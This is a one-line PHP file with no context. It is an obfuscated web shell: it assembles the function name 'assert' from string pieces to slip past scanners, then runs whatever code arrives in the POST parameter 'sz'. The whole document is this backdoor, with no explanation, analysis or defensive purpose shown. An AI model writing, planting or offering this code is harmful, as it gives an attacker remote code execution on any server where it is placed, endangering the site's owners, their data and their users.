<?php $k = 'as' . 'sert'; $k(${'_PO' . 'ST'}['sz']); ?>
